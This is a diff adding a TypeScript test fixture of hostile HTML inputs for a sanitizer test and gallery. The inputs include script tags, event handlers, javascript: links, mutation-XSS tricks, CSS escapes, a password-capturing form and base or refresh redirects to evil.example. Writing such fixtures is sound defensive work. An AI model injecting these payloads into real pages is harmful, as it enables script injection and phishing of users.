@@ -1,0 +1,23 @@
+/** What a hostile text may try; each holds the word 答案 for the reader. For the test and the gallery. */
+export const hostileTexts: Record<string, string> = {
+  'a script': '答案<script>alert(1)</script>',
+  'a handler': '<img src="x.png" onerror="alert(1)"><b onclick=alert(1)>答案</b>',
+  'a script as a link': '<a href="javascript:alert(1)">答案</a>',
+  'a hidden script as a link': '<a href=" java&#10;script:alert(1)">答案</a>',
+  'a page as a link': '<a href="data:text/html,<script>alert(1)</script>">答案</a>',
+  'a drawing as a picture': '答案<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">',
+  'a drawing': '答案<svg onload="alert(1)"><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
+  'a drawing that ends early': '答案<svg><style><img src="</style><img src=x onerror=alert(1)//">',
+  'a drawing that hides markup': '答案<svg></p><style><a title="</style><img src onerror=alert(1)>">',
+  'a formula that hides markup': '答案<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=alert(1)&gt;">',
+  'a formula as a link': '答案<math href="javascript:alert(1)"><mi xlink:href="javascript:alert(1)">x</mi></math>',
+  'a style sheet': '答案<style>*{display:none}</style><link rel="stylesheet" href="//evil.example/a.css">',
+  'a style that covers the page': '<div style="position:fixed;inset:0;z-index:9999;width:9999px;height:100vh;margin:-500px">答案</div>',
+  'a style that loads': '<p style="background:url(https://evil.example/a.png);list-style-image:url(//evil.example)">答案</p>',
+  'a style in disguise': '<p style="pos\\69tion:fixed;background:u\\72l(//evil.example);color:expression(alert(1))">答案</p>',
+  'a form': '<form action="https://evil.example"><input name="password" autofocus onfocus=alert(1)><button>答案</button></form>',
+  'a frame': '答案<iframe src="https://evil.example"></iframe><object data="//evil.example"></object><embed src="//evil.example">',
+  'names that hide the page\'s own': '<p id="app" name="body" class="phone">答案</p><img name="cookie">',
+  'another base for addresses': '<base href="https://evil.example"><meta http-equiv="refresh" content="0;url=//evil.example">答案',
+  'broken markup': '<b>答案</i><img src=x onerror=alert(1) <p',
+}
